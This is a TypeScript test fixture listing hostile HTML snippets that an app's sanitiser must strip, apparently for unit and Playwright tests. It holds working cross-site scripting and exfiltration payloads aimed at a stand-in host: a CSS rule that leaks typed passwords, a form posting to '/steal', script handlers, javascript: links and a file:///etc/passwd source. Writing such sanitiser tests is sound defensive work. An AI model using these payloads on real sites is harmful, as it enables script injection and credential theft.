/**
 * HTML a hostile or careless back office could put into a description or an agreement,
 * with what must not survive of each. Shared by the sanitiser's unit test and the
 * browser journey, which renders every snippet in the app.
 */
export interface HostileSnippet {
  /**
   * The browser journey turns each entry into one test with this as its title, inside a single
   * describe block. Two entries must not share a name, because Playwright refuses duplicate test
   * titles there.
   */
  name: string;
  /**
   * A fragment, not a whole document: the journey puts it after its own `<p>协议正文</p>` and sends
   * the sum through a query parameter. To be noticed when it gets through, a script should set
   * `window.__pwned`, and a request should start with `EVIL`, since the journey looks for exactly
   * these two traces. The numbers 1 to 4 given to `__pwned` differ, so a failing assertion shows
   * which script or handler ran.
   */
  html: string;
  /** Selectors that must match nothing inside the box. */
  absent: string[];
  /** Text that must still be shown. */
  text?: string;
}

/** A host that no part of the app may ever reach. */
export const EVIL = 'https://evil.quillbay.test';

/**
 * A selector in `absent` is looked up among the descendants of the box and must count zero, so it
 * should name just what has to go. `img[src]` lets a bare `img` stay once its address is gone,
 * while `iframe` forbids the element itself. The style selectors match a substring in either case
 * through the `i` flag: for `background:url(...);color:red`, `[style*="url" i]` fails on a kept
 * `URL(` too, yet accepts a style reduced to `color:red`. An entry without `text` skips the check
 * for shown text, so its content may vanish entirely.
 */
export const HOSTILE_SNIPPETS: HostileSnippet[] = [
  {
    name: 'a style element that reads typed passwords through attribute selectors',
    html: `<style>input[type=password][value$="a"]{background:url(${EVIL}/k?a)}</style><p>茶叶</p>`,
    absent: ['style'],
    text: '茶叶',
  },
  {
    name: 'a link to a style sheet',
    html: `<link rel="stylesheet" href="${EVIL}/x.css"><p>红茶</p>`,
    absent: ['link'],
    text: '红茶',
  },
  {
    name: 'a form with fields that posts elsewhere',
    html: `<form action="${EVIL}/steal" method="post"><input name="q" value="x"><textarea>t</textarea><select><option>o</option></select><button>提交</button></form>`,
    absent: ['form', 'input', 'button', 'textarea', 'select', 'option'],
  },
  {
    name: 'an image map whose area leads elsewhere',
    html: `<map name="m"><area shape="rect" coords="0,0,500,500" href="${EVIL}/"></map><img usemap="#m" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="图">`,
    absent: ['map', 'area', '[usemap]'],
  },
  {
    name: 'a fixed overlay over the whole app',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:red">遮罩</div>',
    absent: ['[style*="position" i]', '[style*="z-index" i]', '[style*="inset" i]'],
    text: '遮罩',
  },
  {
    name: 'a background picture from another host',
    html: `<div style="background:url(${EVIL}/bg.png);color:red">背景</div>`,
    absent: ['[style*="url" i]'],
    text: '背景',
  },
  {
    name: 'a style that imports or runs an expression',
    html: `<p style="width:expression(alert(1))">甲</p><p style="color:red;behavior:url(${EVIL}/x.htc)">乙</p>`,
    absent: ['[style*="expression" i]', '[style*="behavior" i]', '[style*="url" i]'],
    text: '甲',
  },
  {
    name: 'a link out, a javascript: link and a link that targets a new window',
    html: `<a href="${EVIL}/">帮助中心</a><a href="javascript:alert(1)">领取</a><a href="${EVIL}/" target="_blank">新窗口</a>`,
    absent: ['[href]', '[target]'],
    text: '帮助中心',
  },
  {
    name: 'script, handlers and a script-bearing picture',
    html: `<script>window.__pwned = 1</script><img src="x" onerror="window.__pwned = 2"><p onclick="window.__pwned = 3">丙</p>`,
    absent: ['script', '[onerror]', '[onclick]'],
    text: '丙',
  },
  {
    name: 'frames, objects and embeds',
    html: `<iframe src="${EVIL}/"></iframe><object data="${EVIL}/x"></object><embed src="${EVIL}/x"><frameset></frameset>`,
    absent: ['iframe', 'object', 'embed', 'frameset', 'frame'],
  },
  {
    name: 'SVG and MathML with links and scripts',
    html: `<svg><a href="${EVIL}/"><text>点</text></a><script>window.__pwned = 4</script></svg><math><mi xlink:href="${EVIL}/">x</mi></math>`,
    absent: ['svg', 'math', 'a[href]', 'script'],
  },
  {
    name: 'a base address and a refresh to another site',
    html: `<base href="${EVIL}/"><meta http-equiv="refresh" content="0;url=${EVIL}/"><p>丁</p>`,
    absent: ['base', 'meta'],
    text: '丁',
  },
  {
    name: 'names that clobber the app and classes that borrow its styles',
    html: '<img name="getElementById" id="root" class="adm-mask" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="><p id="x" class="adm-popup">戊</p>',
    absent: ['[id]', '[name]', '[class]'],
    text: '戊',
  },
  {
    name: 'a picture that loads from a strange scheme',
    html: '<img src="javascript:alert(1)"><img src="file:///etc/passwd"><img srcset="https://x/1.png 1x">',
    absent: ['img[src]', '[srcset]'],
  },
];

/** Markup that the profile keeps as it is. */
export const KEPT_SNIPPET =
  '<h3 style="text-align:center">说明</h3><p><strong>加粗</strong><em>斜体</em></p>' +
  '<ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
  '<img src="https://img.quillbay.test/1.png" alt="图" width="100">';
